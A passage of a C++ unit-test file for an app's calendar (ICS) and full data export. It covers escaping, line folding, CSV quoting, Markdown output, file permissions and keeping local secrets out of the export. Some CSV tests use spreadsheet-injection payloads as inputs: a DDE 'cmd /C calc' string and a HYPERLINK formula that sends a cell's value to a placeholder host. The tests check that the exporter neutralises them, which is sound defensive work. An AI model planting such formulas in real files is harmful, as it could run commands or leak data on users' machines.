                           "DTSTART;VALUE=DATE:20230228\r\nDTEND;VALUE=DATE:20230301\r\nSUMMARY:Follow-up: "
                           "Acme\r\nDESCRIPTION:Loja\r\nEND:VEVENT\r\n"
                           "BEGIN:VEVENT\r\nUID:followup-" +
                           std::to_string(call) + uid +
                           "DTSTART:20250312T100000\r\nDTEND:20250312T101500\r\nSUMMARY:Follow-up: "
                           "Acme\r\nDESCRIPTION:ligar (Site)\r\nEND:VEVENT\r\n"
                           "BEGIN:VEVENT\r\nUID:conta-" +
                           std::to_string(rent) + uid +
                           "DTSTART;VALUE=DATE:20241231\r\nDTEND;VALUE=DATE:20250101\r\nSUMMARY:A pagar: Aluguel (R$ "
                           "1.234\\,56)\r\nEND:VEVENT\r\n"
                           "BEGIN:VEVENT\r\nUID:conta-" +
                           std::to_string(tip) + uid +
                           "DTSTART;VALUE=DATE:20250310\r\nDTEND;VALUE=DATE:20250311\r\nSUMMARY:A receber: Gorjeta (R$ "
                           "0\\,05)\r\nEND:VEVENT\r\n"
                           "END:VCALENDAR\r\n";
  EXPECT_EQ(file_text(file), want);
}

// Every piece of an event through its escaping and folding: marks, accents and long texts in
// each field, blocks cut at the day's end or start, days across months, years and leap days.
TEST_F(DataOut, IcsOfAVariedAgendaIsWrittenWholeAndInOrder) {
  const std::string longest = "Revisão completa do orçamento; capítulos 1, 2 e 3 \\ anexos de ação — versão final";
  // Ids are set by hand throughout this test, so the expected text below can spell out each
  // identifier.
  insert("INSERT INTO projects (id, scope, name) VALUES (7, 'personal', 'Obra; fase 2, bloco \\ A')");
  insert("INSERT INTO projects (id, scope, name) VALUES (8, 'personal', 'Consultoria de gestão e planejamento "
         "estratégico para cooperativas')");
  insert("INSERT INTO board_columns (id, project_id, name, ord) VALUES (3, 7, 'A fazer', 1)");
  // Each row aims at one edge. 11 starts on a leap day, 12 has no length and runs to the day's
  // end, and 13 has a negative length and is held at 00:00. 14 carries seconds, which are dropped,
  // and 1500 minutes, which are cut to the same day. 15 has no block. 16 has an empty title and a
  // one-digit hour, so only its due date counts. 17 has a due date with a time on it, so only its
  // block counts.
  const struct {
    int id, project;
    std::string title;
    const char *due, *start;
    std::optional<int> minutes;
  } tasks[] = {
      {11, 7, longest, "2024-02-28", "2024-02-29T08:15", 45},
      {12, 8, "Linha 1\nlinha 2", "2024-02-29", "2025-12-31T23:40", std::nullopt},
      {13, 7, "Cedo", "2100-02-28", "2025-03-01T00:10", -120},
      {14, 8, "Com segundos", "2025-12-31", "2025-06-30T10:05:59", 1500},
      {15, 7, "Fim do calendário", "9999-12-31", nullptr, std::nullopt},
      {16, 8, "", "2025-04-30", "2025-04-30T9:00", 30},
      {17, 7, "Prazo com hora", "2025-05-01T10:00", "2025-05-01T10:00", 60},
  };
  for (const auto& t : tasks) {
    // The id also serves as the order, so the tasks come out as listed. Tasks of project 7 go into
    // column 3, while for project 8 the CASE gives NULL and they have no column, so both paths are
    // covered.
    Stmt s(conn(),
           "INSERT INTO tasks (id, project_id, column_id, title, due, sched_start, sched_min, ord) VALUES "
           "(?1, ?2, CASE WHEN ?2 = 7 THEN 3 END, ?3, ?4, ?5, ?6, ?1)");
    s.bind(1, int64_t{t.id}).bind(2, int64_t{t.project}).bind(3, t.title).bind(4, t.due);
    // A parameter that is never bound is NULL in SQLite, so skipping the call is how a task gets
    // no start or no length.
    if (t.start) s.bind(5, t.start);
    if (t.minutes) s.bind(6, int64_t{*t.minutes});
    ASSERT_TRUE(s.run()) << t.id;
  }
  insert("INSERT INTO companies (id, scope, name) VALUES (4, 'personal', 'Padaria Pão, Café; & Cia')");
  // Starts at 17:55, so its quarter of an hour crosses the full hour and ends at 18:10.
  insert("INSERT INTO opportunities (id, company_id, title, stage_at, follow_up_at, follow_up) VALUES "
         "(21, 4, 'Cardápio', '2025-03-01', '2025-03-12T17:55', 'ligar; mandar proposta, revisada')");
  // With neither a title nor a follow-up text the event has no description line at all, rather
  // than an empty one. Its date is the earlier one, so it comes before deal 21 in the file.
  insert("INSERT INTO opportunities (id, company_id, title, stage_at, follow_up_at, follow_up) VALUES "
         "(22, 4, '', '2025-03-01', '2025-02-28', '')");
  // The hour is unreadable, and this follow-up gives no event at all.
  insert("INSERT INTO opportunities (id, company_id, title, stage_at, follow_up_at, follow_up) VALUES "
         "(23, 4, 'Site', '2025-03-01', '2025-03-12T1x:00', 'x')");
  insert("INSERT INTO transactions (id, scope, kind, description, amount, due) VALUES "
         "(31, 'personal', 'in', 'Parcela 1/3; obra, fase \\ 2', 123456789012, '2025-01-31')");
  insert("INSERT INTO transactions (id, scope, kind, description, amount, due) VALUES "
         "(32, 'personal', 'out', 'Taxa', 7, '2025-02-28')");
  // The date has slashes in place of dashes. The bill is still exported, with its digits read from
  // their usual positions.
  insert("INSERT INTO transactions (id, scope, kind, description, amount, due) VALUES "
         "(33, 'personal', 'out', 'Sem data', 100, '2025/02/28')");

  const fs::path file = dir / "agenda.ics";
  Answer a = send_json("extras_ics_save", Json{{"path", picked(file, "ics")}, {"stamp", "20250310T143005Z"}});
  ASSERT_TRUE(a.ok) << a.text;
  // The whole file is compared, so any change in wording, order, escaping or folding shows here.
  // In a folded line the first space is the marker that the fold adds: a continuation starting
  // with two spaces carries one space of the text itself. Lines are cut by octets and not at
  // words, so a cut may fall inside one.
  const std::string want = std::string(ics_head) +
      "BEGIN:VEVENT\r\n"
      "UID:bloco-11@agenda.quorvelle.local\r\n"
      "DTSTAMP:20250310T143005Z\r\n"
      "DTSTART:20240229T081500\r\n"
      "DTEND:20240229T090000\r\n"
      "SUMMARY:Revisão completa do orçamento\\; capítulos 1\\, 2 e 3 \\\\ anexos de\r\n"
      "  ação — versão final\r\n"
      "DESCRIPTION:Projeto: Obra\\; fase 2\\, bloco \\\\ A\r\n"
      "END:VEVENT\r\n"
      "BEGIN:VEVENT\r\n"
      "UID:prazo-11@agenda.quorvelle.local\r\n"
      "DTSTAMP:20250310T143005Z\r\n"
      "DTSTART;VALUE=DATE:20240228\r\n"
      "DTEND;VALUE=DATE:20240229\r\n"
      "SUMMARY:Prazo: Revisão completa do orçamento\\; capítulos 1\\, 2 e 3 \\\\ an\r\n"
      " exos de ação — versão final\r\n"
      "DESCRIPTION:Projeto: Obra\\; fase 2\\, bloco \\\\ A\r\n"
      "END:VEVENT\r\n"
      "BEGIN:VEVENT\r\n"
      "UID:bloco-12@agenda.quorvelle.local\r\n"
      "DTSTAMP:20250310T143005Z\r\n"
      "DTSTART:20251231T234000\r\n"
      "DTEND:20251231T235900\r\n"
      "SUMMARY:Linha 1\\nlinha 2\r\n"
      "DESCRIPTION:Projeto: Consultoria de gestão e planejamento estratégico par\r\n"
      " a cooperativas\r\n"
      "END:VEVENT\r\n"
      "BEGIN:VEVENT\r\n"
      "UID:prazo-12@agenda.quorvelle.local\r\n"
      "DTSTAMP:20250310T143005Z\r\n"
      "DTSTART;VALUE=DATE:20240229\r\n"
      "DTEND;VALUE=DATE:20240301\r\n"
      "SUMMARY:Prazo: Linha 1\\nlinha 2\r\n"
      "DESCRIPTION:Projeto: Consultoria de gestão e planejamento estratégico par\r\n"
      " a cooperativas\r\n"
      "END:VEVENT\r\n"
      "BEGIN:VEVENT\r\n"
      "UID:bloco-13@agenda.quorvelle.local\r\n"
      "DTSTAMP:20250310T143005Z\r\n"
      "DTSTART:20250301T001000\r\n"
      "DTEND:20250301T000000\r\n"
      "SUMMARY:Cedo\r\n"
      "DESCRIPTION:Projeto: Obra\\; fase 2\\, bloco \\\\ A\r\n"
      "END:VEVENT\r\n"
      "BEGIN:VEVENT\r\n"
      "UID:prazo-13@agenda.quorvelle.local\r\n"
      "DTSTAMP:20250310T143005Z\r\n"
      "DTSTART;VALUE=DATE:21000228\r\n"
      "DTEND;VALUE=DATE:21000301\r\n"
      "SUMMARY:Prazo: Cedo\r\n"
      "DESCRIPTION:Projeto: Obra\\; fase 2\\, bloco \\\\ A\r\n"
      "END:VEVENT\r\n"
      "BEGIN:VEVENT\r\n"
      "UID:bloco-14@agenda.quorvelle.local\r\n"
      "DTSTAMP:20250310T143005Z\r\n"
      "DTSTART:20250630T100500\r\n"
      "DTEND:20250630T235900\r\n"
      "SUMMARY:Com segundos\r\n"
      "DESCRIPTION:Projeto: Consultoria de gestão e planejamento estratégico par\r\n"
      " a cooperativas\r\n"
      "END:VEVENT\r\n"
      "BEGIN:VEVENT\r\n"
      "UID:prazo-14@agenda.quorvelle.local\r\n"
      "DTSTAMP:20250310T143005Z\r\n"
      "DTSTART;VALUE=DATE:20251231\r\n"
      "DTEND;VALUE=DATE:20260101\r\n"
      "SUMMARY:Prazo: Com segundos\r\n"
      "DESCRIPTION:Projeto: Consultoria de gestão e planejamento estratégico par\r\n"
      " a cooperativas\r\n"
      "END:VEVENT\r\n"
      "BEGIN:VEVENT\r\n"
      "UID:prazo-15@agenda.quorvelle.local\r\n"
      "DTSTAMP:20250310T143005Z\r\n"
      "DTSTART;VALUE=DATE:99991231\r\n"
      "DTEND;VALUE=DATE:100000101\r\n"
      "SUMMARY:Prazo: Fim do calendário\r\n"
      "DESCRIPTION:Projeto: Obra\\; fase 2\\, bloco \\\\ A\r\n"
      "END:VEVENT\r\n"
      "BEGIN:VEVENT\r\n"
      "UID:prazo-16@agenda.quorvelle.local\r\n"
      "DTSTAMP:20250310T143005Z\r\n"
      "DTSTART;VALUE=DATE:20250430\r\n"
      "DTEND;VALUE=DATE:20250501\r\n"
      "SUMMARY:Prazo: \r\n"
      "DESCRIPTION:Projeto: Consultoria de gestão e planejamento estratégico par\r\n"
      " a cooperativas\r\n"
      "END:VEVENT\r\n"
      "BEGIN:VEVENT\r\n"
      "UID:bloco-17@agenda.quorvelle.local\r\n"
      "DTSTAMP:20250310T143005Z\r\n"
      "DTSTART:20250501T100000\r\n"
      "DTEND:20250501T110000\r\n"
      "SUMMARY:Prazo com hora\r\n"
      "DESCRIPTION:Projeto: Obra\\; fase 2\\, bloco \\\\ A\r\n"
      "END:VEVENT\r\n"
      "BEGIN:VEVENT\r\n"
      "UID:followup-22@agenda.quorvelle.local\r\n"
      "DTSTAMP:20250310T143005Z\r\n"
      "DTSTART;VALUE=DATE:20250228\r\n"
      "DTEND;VALUE=DATE:20250301\r\n"
      "SUMMARY:Follow-up: Padaria Pão\\, Café\\; & Cia\r\n"
      "END:VEVENT\r\n"
      "BEGIN:VEVENT\r\n"
      "UID:followup-21@agenda.quorvelle.local\r\n"
      "DTSTAMP:20250310T143005Z\r\n"
      "DTSTART:20250312T175500\r\n"
      "DTEND:20250312T181000\r\n"
      "SUMMARY:Follow-up: Padaria Pão\\, Café\\; & Cia\r\n"
      "DESCRIPTION:ligar\\; mandar proposta\\, revisada (Cardápio)\r\n"
      "END:VEVENT\r\n"
      "BEGIN:VEVENT\r\n"
      "UID:conta-31@agenda.quorvelle.local\r\n"
      "DTSTAMP:20250310T143005Z\r\n"
      "DTSTART;VALUE=DATE:20250131\r\n"
      "DTEND;VALUE=DATE:20250201\r\n"
      "SUMMARY:A receber: Parcela 1/3\\; obra\\, fase \\\\ 2 (R$ 1.234.567.890\\,12)\r\n"
      "END:VEVENT\r\n"
      "BEGIN:VEVENT\r\n"
      "UID:conta-32@agenda.quorvelle.local\r\n"
      "DTSTAMP:20250310T143005Z\r\n"
      "DTSTART;VALUE=DATE:20250228\r\n"
      "DTEND;VALUE=DATE:20250301\r\n"
      "SUMMARY:A pagar: Taxa (R$ 0\\,07)\r\n"
      "END:VEVENT\r\n"
      "BEGIN:VEVENT\r\n"
      "UID:conta-33@agenda.quorvelle.local\r\n"
      "DTSTAMP:20250310T143005Z\r\n"
      "DTSTART;VALUE=DATE:20250228\r\n"
      "DTEND;VALUE=DATE:20250301\r\n"
      "SUMMARY:A pagar: Sem data (R$ 1\\,00)\r\n"
      "END:VEVENT\r\n"
      "END:VCALENDAR\r\n";
  EXPECT_EQ(file_text(file), want);
  // Sixteen events: eleven from the seven tasks (two each for 11 to 14, one each for 15 to 17),
  // two follow-ups and three bills.
  EXPECT_EQ(a.text, "16");
}

TEST_F(DataOut, IcsRefusalsWriteNothing) {
  const fs::path txt = dir / "agenda.txt", stray = dir / "solta.ics";
  // The path was granted, so what refuses it is the extension. The second path has the right
  // extension but no grant.
  EXPECT_EQ(send_json("extras_ics_save", Json{{"path", picked(txt, "txt")}, {"stamp", "x"}}).text,
            "salve com a extensão .ics");
  EXPECT_EQ(send_json("extras_ics_save", Json{{"path", stray.string()}, {"stamp", "x"}}).text, dialog_path_refusal);
  EXPECT_FALSE(fs::exists(txt));
  EXPECT_FALSE(fs::exists(stray));
}

// --- the full export ---

TEST(ExportRules, TableNamesCellsAndSlugs) {
  // Search tables, SQLite's own tables and the chunk tables are dropped, and the rest keep the
  // order they came in. `chunky` stays, so the chunk tables cannot be matched by a bare `chunk`
  // prefix.
  EXPECT_EQ(export_table_names({"audit_log", "chunk_vectors", "chunks", "chunks_fts", "chunks_fts_data", "notes_fts",
                                "settings", "sqlite_sequence", "sqlite_stat1", "tasks", "chunky"}),
            (std::vector<std::string>{"audit_log", "settings", "tasks", "chunky"}));

  // A cell is quoted when it holds a comma, a semicolon, a quote, CR or LF; `[1,2]` is quoted for
  // its comma while `[]` is not. The formula mark goes on before the quoting, so it ends up inside
  // the quotes. A leading `'` is doubled only when a formula sign follows: `'=1` becomes `''=1`
  // but `'ok` stays, so the mark can be taken off again without doubt.
  struct Cell {
    const char* name;
    Json value;
    const char* want;
  } cells[] = {
      {"null", nullptr, ""},
      {"plain text", "abc", "abc"},
      {"comma", "a,b", "\"a,b\""},
      {"semicolon alone", "a;b", "\"a;b\""},
      {"inner quote doubled", "diz \"oi\"", "\"diz \"\"oi\"\"\""},
      {"line feed", "a\nb", "\"a\nb\""},
      {"carriage return", "a\rb", "\"a\rb\""},
      {"integer", 42, "42"},
      {"real", 1.5, "1.5"},
      {"true", true, "true"},
      {"array compact and quoted", Json::array({1, 2}), "\"[1,2]\""},
      {"object in name order", Json{{"b", 1}, {"a", "x"}}, "\"{\"\"a\"\":\"\"x\"\",\"\"b\"\":1}\""},
      {"empty array", Json::array(), "[]"},
      // A spreadsheet would run these: a leading "'" makes them text, and doubles a leading "'".
      {"formula", "=1+1", "'=1+1"},
      {"formula that needs quotes", "=HYPERLINK(\"http://x\",\"Abrir\")",
       "\"'=HYPERLINK(\"\"http://x\"\",\"\"Abrir\"\")\""},
      {"plus", "+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
      {"minus", "-2+3", "'-2+3"},
      {"at", "@SUM(A1:A9)", "'@SUM(A1:A9)"},
      {"tab", "\t=1", "'\t=1"},
      {"carriage return first", "\r=1", "\"'\r=1\""},
      {"already quoted formula", "'=1", "''=1"},
      {"leading quote alone", "'ok", "'ok"},
      {"signs inside", "a=b-c", "a=b-c"},
  };
  for (const auto& c : cells) EXPECT_EQ(csv_cell(c.value), c.want) << c.name;

  // Letters and digits of any script, spaces, `-` and `_` stay; each other character becomes one
  // `-`, so `?!*` gives three. Blanks at the ends are trimmed, and a name left empty becomes
  // `sem-nome`. Dots and slashes are replaced as well, so a project's name can neither add an
  // extension nor lead to another folder.
  struct Slug {
    const char* name;
    std::string want;
  } slugs[] = {
      {"Site / Loja: 2025", "Site - Loja- 2025"},
      {"Ação_Çedilha-ok", "Ação_Çedilha-ok"},
      {"日本語 ٣", "日本語 ٣"},
      {"?!*", "---"},
      {"", "sem-nome"},
      {"    ", "sem-nome"},
      {"  meio  ", "meio"},
      {"a\tb", "a-b"},
      {"x.md", "x-md"},
  };
  for (const auto& c : slugs) EXPECT_EQ(export_file_slug(c.name), c.want) << c.name;
  // The limit is 80 characters, not octets: 90 two-octet characters are cut to 80, which take 160
  // octets. A cut by octets could split a character.
  std::string long_name;
  for (int i = 0; i < 90; ++i) long_name += "é";
  EXPECT_EQ(export_file_slug(long_name), text_take_chars(long_name, 80));
}

// Adds an empty destination folder and a command call to the base fixture, so a test can look at
// everything an export left in `out`.
struct FullExport : DataOut {
  fs::path out;
  void SetUp() override {
    DataOut::SetUp();
    out = dir / "destino";
    fs::create_directory(out);
  }
  // Asks the dialog for the folder again on each call, because a grant serves once. That is what
  // lets a test export several times into the same folder.
  Answer run(const std::string& day = "2025-03-10") {
    return send_json("extras_export_all", Json{{"dir", folder_picked(out)}, {"day", day}});
  }
  // Two projects (one archived), columns with and without tasks, a task without a column, notes of
  // each kind, a table of odd values, and settings of this computer beside one of the data.
  void seed_projects() {
    const int64_t site = insert("INSERT INTO projects (id, scope, name) VALUES (1, 'org:3', 'Site / Loja: 2025')");
    insert("INSERT INTO projects (id, scope, name, archived_at) VALUES (2, 'personal', 'Velho', '2025-01-01')");
    const std::string p = std::to_string(site);
    const int64_t todo = insert("INSERT INTO board_columns (project_id, name, ord) VALUES (" + p + ", 'A fazer', 1)");
    insert("INSERT INTO board_columns (project_id, name, ord) VALUES (" + p + ", 'Vazia', 2)");
    const std::string c = std::to_string(todo);
    // The three tasks go in with the orders 2, 1 and 3, so the Markdown has to sort them. Their
    // notes cover Windows line breaks with a trailing break, blanks only, and an indented line
    // followed by an empty one.
    insert("INSERT INTO tasks (project_id, column_id, title, due, notes, labels, ord) VALUES (" + p + ", " + c +
           ", 'Layout', '2025-03-12', 'a\r\nb\n', '[1, 2]', 2)");
    insert("INSERT INTO tasks (project_id, column_id, title, notes, ord) VALUES (" + p + ", " + c +
           ", 'Brancas', '  \n \r\n', 1)");
    insert("INSERT INTO tasks (project_id, column_id, title, notes, ord) VALUES (" + p + ", " + c +
           ", 'Recuo', '  x\n\ny', 3)");
    // A task without a column appears in the table dump but has no heading to stand under in the
    // Markdown.
    insert("INSERT INTO tasks (project_id, title, ord) VALUES (" + p + ", 'Solta', 4)");
    exec("CREATE TABLE amostra (t TEXT, r REAL, b BLOB, i INTEGER)");
    // One row per kind of value: JSON text beside a blob, broken JSON beside a number too large
    // for a double (9e999 is read as infinity), JSON behind leading spaces, text with a separator,
    // text with quotes, and text whose middle octet is not UTF-8.
    exec(
        "INSERT INTO amostra VALUES ('[1, 2]', 1.5, X'00FF', 7), ('[não é json', 9e999, NULL, -3), "
        "('  {\"b\": 1, \"a\": [true]}', 0.1, NULL, NULL), ('a;b', NULL, NULL, NULL), "
        "('diz \"oi\"', NULL, NULL, NULL), (CAST(X'41FF42' AS TEXT), NULL, NULL, NULL)");
    // An empty table must still give an empty list and a CSV file with its header. The one after
    // it has a quote in its name, which breaks any query that does not escape the table's name.
    exec("CREATE TABLE vazia (x TEXT, y INTEGER)");
    exec("CREATE TABLE \"com\"\"aspas\" (v TEXT)");
    exec("INSERT INTO \"com\"\"aspas\" VALUES ('lida')");
    // The first three keys belong to this computer and must stay out of the export; the last is
    // ordinary data and must be in it. `segredo` is searched for in the whole JSON later.
    exec(
        "INSERT INTO settings (key, value) VALUES ('security', '{\"hash\":\"segredo\"}'), "
        "('cloud.backup', '{\"wrapped\":\"chave\"}'), ('sync.peer', '1'), ('livre.teste', '\"fica\"')");
  }
};

TEST_F(FullExport, WritesTheJsonTheCsvFilesTheMarkdownAndTheReadMe) {
  seed_projects();
  Answer a = run();
  ASSERT_TRUE(a.ok) << a.text;
  const fs::path folder = out / "quorvelle-exportacao-2025-03-10";
  auto answer = json_parse(a.text);
  ASSERT_TRUE(answer.ok());
  // The order of the answer's members is checked in its raw text, as the parsed object may list
  // them otherwise.
  EXPECT_EQ(a.text.substr(0, 10), "{\"folder\":");
  EXPECT_LT(a.text.find("\"tables\""), a.text.find("\"rows\""));
  EXPECT_LT(a.text.find("\"rows\""), a.text.find("\"projects\""));
  EXPECT_EQ((*answer)["folder"], folder.string());
  EXPECT_EQ((*answer)["projects"], 2);

  const std::string body = file_text(folder / "quorvelle.json");
  ASSERT_FALSE(body.empty());
  EXPECT_NE(body.back(), '\n');
  auto doc = json_parse(body);
  ASSERT_TRUE(doc.ok()) << body.substr(0, 400);
  // Written as text table by table, yet byte for byte the pretty form of the whole tree.
  EXPECT_EQ(body, export_json_pretty(*doc));
  // The JSON is written under a `.part` name first, and that name must be gone once the export is
  // done.
  EXPECT_FALSE(fs::exists(folder / "quorvelle.json.part"));
  EXPECT_EQ((*doc)["app"], "Quorvelle");
  EXPECT_EQ((*doc)["exportedAt"], "2025-03-10");
  EXPECT_EQ((*doc)["schemaVersion"], static_cast<int64_t>(db_latest_schema));

  const Json& tables = (*doc)["tables"];
  std::vector<std::string> names;
  int64_t rows = 0;
  // Counts the tables and rows from the JSON itself, then compares them with what the command
  // answered. The count of files below then rules out a CSV that has no table in the JSON.
  for (auto& [name, list] : tables.items()) {
    names.push_back(name);
    rows += static_cast<int64_t>(list.size());
    EXPECT_TRUE(fs::exists(folder / "csv" / (name + ".csv"))) << name;
  }
  EXPECT_EQ((*answer)["tables"], static_cast<int64_t>(names.size()));
  EXPECT_EQ((*answer)["rows"], rows);
  EXPECT_EQ(std::distance(fs::directory_iterator(folder / "csv"), fs::directory_iterator()),
            static_cast<long>(names.size()));
  // The rule on table names, checked here against the real schema rather than a list made up for
  // the test.
  for (const auto& n : names) {
    EXPECT_FALSE(n.starts_with("chunk") || n.starts_with("sqlite_") || n.find("_fts") != std::string::npos) << n;
  }
  for (const char* kept : {"settings", "audit_log", "tasks", "com\"aspas", "vazia"})
    EXPECT_TRUE(tables.contains(kept)) << kept;
  EXPECT_EQ(tables["com\"aspas"], Json::array({Json{{"v", "lida"}}}));

  // This computer's own settings never leave; the others do.
  std::vector<std::string> keys;
  for (const auto& row : tables["settings"]) keys.push_back(row["key"]);
  EXPECT_NE(std::find(keys.begin(), keys.end(), "livre.teste"), keys.end());
  for (const char* local : {"security", "cloud.backup", "sync.peer"}) {
    EXPECT_EQ(std::find(keys.begin(), keys.end(), local), keys.end()) << local;
    // The CSV is written as a file of its own, so the local keys are looked for there as well as
    // in the JSON.
    EXPECT_EQ(file_text(folder / "csv" / "settings.csv").find(local), std::string::npos) << local;
  }
  EXPECT_EQ(body.find("segredo"), std::string::npos);

  // Values by the export's rule, in the JSON and in the CSV.
  const Json& sample = tables["amostra"];
  ASSERT_EQ(sample.size(), 6u);
  // Text that parses as JSON becomes the value itself, so `[1, 2]` is a list here. A blob has no
  // form in JSON and comes out as null.
  EXPECT_EQ(sample[0], (Json{{"b", nullptr}, {"i", 7}, {"r", 1.5}, {"t", Json::array({1, 2})}}));
  // Broken JSON stays plain text, and infinity, which JSON cannot express, becomes null.
  EXPECT_EQ(sample[1], (Json{{"b", nullptr}, {"i", -3}, {"r", nullptr}, {"t", "[não é json"}}));
  EXPECT_EQ(sample[2]["t"], (Json{{"a", Json::array({true})}, {"b", 1}}));
  EXPECT_EQ(sample[2]["r"], 0.1);
  // The octet that is not UTF-8 is replaced by U+FFFD (EF BF BD), so the file stays valid. The
  // literal is split because a hex escape in C++ takes every hex digit that follows: an adjoining
  // B would be read as part of `\xBD`.
  EXPECT_EQ(sample[5]["t"],
            "A\xEF\xBF\xBD"
            "B");
  EXPECT_NE(body.find("\"t\": [\n          1,\n          2\n        ]"), std::string::npos);
  // The file starts with a UTF-8 byte order mark and ends its lines with CRLF. Null, blob and
  // infinity give empty cells, and embedded JSON is written compactly with its members in name
  // order, its quotes doubled.
  EXPECT_EQ(file_text(folder / "csv" / "amostra.csv"),
            "\xEF\xBB\xBFt,r,b,i\r\n"
            "\"[1,2]\",1.5,,7\r\n"
            "[não é json,,,-3\r\n"
            "\"{\"\"a\"\":[true],\"\"b\"\":1}\",0.1,,\r\n"
            "\"a;b\",,,\r\n"
            "\"diz \"\"oi\"\"\",,,\r\n"
            "A\xEF\xBF\xBD"
            "B,,,\r\n");
  EXPECT_EQ(file_text(folder / "csv" / "vazia.csv"), "\xEF\xBB\xBFx,y\r\n");
  EXPECT_NE(body.find("\"vazia\": []"), std::string::npos);
  EXPECT_EQ(tables["tasks"].size(), 4u);  // the task without a column too

  // Tasks follow their order, and each line of a note is quoted under its task. A trailing line
  // break adds no quoted line, a note of blanks adds none at all, and the indent of `  x` is kept
  // after the quote mark. An empty column says so instead of being left out.
  EXPECT_EQ(file_text(folder / "markdown" / "Site - Loja- 2025.md"),
            "# Site / Loja: 2025\n\nEscopo: org:3\n\n"
            "## A fazer\n\n"
            "- Brancas\n"
            "- Layout (prazo 2025-03-12)\n  > a\n  > b\n"
            "- Recuo\n  >   x\n  > \n  > y\n"
            "\n## Vazia\n\n_vazia_\n");
  // An archived project gets a file too, and one without columns has only its heading and scope.
  EXPECT_EQ(file_text(folder / "markdown" / "Velho.md"), "# Velho\n\nEscopo: personal\n");

  const std::string readme = file_text(folder / "LEIA-ME.txt");
  // The text names the password store of the platform it was built for, and the next check makes
  // sure it does not speak of another one.
  EXPECT_NE(readme.find("(ficam no " + std::string(platform::names::vault) + ")."), std::string::npos);
  EXPECT_EQ(readme.find("Windows"), std::string::npos);
  EXPECT_NE(readme.find("a senha que trava o Quorvelle e as chaves do backup na nuvem"), std::string::npos);
  EXPECT_TRUE(readme.starts_with("Exportação do Quorvelle.\r\n\r\nquorvelle.json:"));
  EXPECT_TRUE(readme.ends_with("já são arquivos Markdown na pasta delas.\r\n"));
  // The first line feed must be the second half of the first CRLF, so the text does not open with
  // a bare line feed.
  EXPECT_EQ(readme.find('\n'), readme.find("\r\n") + 1);

  EXPECT_EQ(audit("export.all"), "{\"rows\":" + std::to_string(rows) + "}");
}

// The whole workspace in plain: no other user of the computer reads or changes it, whatever the
// umask the program was started under.
TEST_F(FullExport, TheExportIsTheOwnersAloneUnderAnyUmask) {
  seed_projects();
  // 000 would leave files open to everyone if the export relied on the umask, 022 is a usual
  // default, and 077 is already strict. The result must be the same for the three.
  for (mode_t mask : {mode_t{000}, mode_t{022}, mode_t{077}}) {
    SCOPED_TRACE(mask);
    // The umask belongs to the whole process, so it is put back right after the command and before
    // the first assertion. A failure then cannot leave it changed for later tests.
    const mode_t before = ::umask(mask);
    Answer a = run();
    ::umask(before);
    ASSERT_TRUE(a.ok) << a.text;
    // The name is taken from the answer, because the second and third exports go into the same
    // destination and get numbered names.
    const fs::path folder = (*json_parse(a.text))["folder"].get<std::string>();
    int seen = 0;
    // The recursive walk does not yield the folder it starts from, so that one is put in by hand:
    // its mode matters most, as it closes the way to the rest.
    std::vector<fs::path> all{folder};
    for (const auto& e : fs::recursive_directory_iterator(folder)) all.push_back(e.path());
    for (const fs::path& p : all) {
      struct stat st {};
      ASSERT_EQ(::lstat(p.c_str(), &st), 0) << p;
      // The mask 07777 includes the set-id and sticky bits, so the mode has to be exact. lstat
      // looks at an entry itself and would not follow a link.
      EXPECT_EQ(st.st_mode & 07777, S_ISDIR(st.st_mode) ? 0700u : 0600u) << p;
      ++seen;
    }
    // Makes sure the walk found a real export; over an almost empty folder the loop would pass
    // without having checked much.
    EXPECT_GT(seen, 5);
  }
}

// Text cells a spreadsheet would take for formulas are written as text, in the file as read.
TEST_F(FullExport, TextThatLooksLikeAFormulaIsWrittenAsText) {
  exec("CREATE TABLE formulas (t TEXT, n INTEGER)");
  // The number -5 and the text '-10' look alike but are stored differently: only text is marked,
  // so numbers stay numbers in a spreadsheet. char(9) and char(13) put a tab and a CR first. The
  // phone number starting with a plus is marked as well, since the rule goes by the first
  // character alone.
  exec(
      "INSERT INTO formulas VALUES ('=HYPERLINK(\"http://x/?\"&B3,\"Abrir\")', -5), ('+cmd|'' /C calc''!A0', 1), "
      "('@SUM(A1:A9)', NULL), ('-10', NULL), (char(9) || '=1', NULL), (char(13) || '=1', NULL), ('''=1', NULL), "
      "('''ok', NULL), ('+55 11 99999-0000', NULL), ('a=b', NULL)");
  Answer a = run();
  ASSERT_TRUE(a.ok) << a.text;
  // The same bytes the page's table reader is tested with (ui/src/kit/tables.test.ts).
  EXPECT_EQ(file_text(out / "quorvelle-exportacao-2025-03-10" / "csv" / "formulas.csv"),
            "\xEF\xBB\xBFt,n\r\n"
            "\"'=HYPERLINK(\"\"http://x/?\"\"&B3,\"\"Abrir\"\")\",-5\r\n"
            "'+cmd|' /C calc'!A0,1\r\n"
            "'@SUM(A1:A9),\r\n"
            "'-10,\r\n"
            "'\t=1,\r\n"
            "\"'\r=1\",\r\n"
            "''=1,\r\n"
            "'ok,\r\n"
            "'+55 11 99999-0000,\r\n"
            "a=b,\r\n");
}

TEST_F(FullExport, ASecondExportOfTheDayTakesTheNextNumber) {
  insert("INSERT INTO projects (id, scope, name) VALUES (1, 'personal', 'A')");
  ASSERT_TRUE(run().ok);
  Answer second = run();
  ASSERT_TRUE(second.ok) << second.text;
  // The number is added to the name, and the first export stays where it was: nothing is merged or
  // replaced.
  const fs::path folder = out / "quorvelle-exportacao-2025-03-10-1";
  EXPECT_EQ((*json_parse(second.text))["folder"], folder.string());
  EXPECT_EQ(file_text(folder / "markdown" / "A.md"), "# A\n\nEscopo: personal\n");
  EXPECT_TRUE(fs::is_directory(out / "quorvelle-exportacao-2025-03-10"));
}

TEST_F(FullExport, EveryProjectGetsAFileOfItsOwnWhenNamesGiveTheSameFileName) {
  // Repeated names, names that differ in punctuation only or in letter case only, and a name that
  // already looks numbered.
  const char* names[] = {"Site", "Site", "A/B", "A:B", "site", "Site (2)", "Site"};
  for (int i = 0; i < 7; ++i)
    insert("INSERT INTO projects (id, scope, name) VALUES (" + std::to_string(i + 1) + ", 'personal', '" + names[i] +
           "')");
  Answer a = run();
  ASSERT_TRUE(a.ok) << a.text;
  EXPECT_EQ((*json_parse(a.text))["projects"], 7);
  const fs::path md = out / "quorvelle-exportacao-2025-03-10" / "markdown";
  // Names are compared without regard to case, so `site` is the third after `Site` and `Site (2)`,
  // and the last `Site` gets 4. On a file system that ignores case, `site.md` would otherwise
  // replace `Site.md`. The project called `Site (2)` loses its parentheses to dashes and so does
  // not clash with the numbered file.
  const std::pair<const char*, const char*> files[] = {
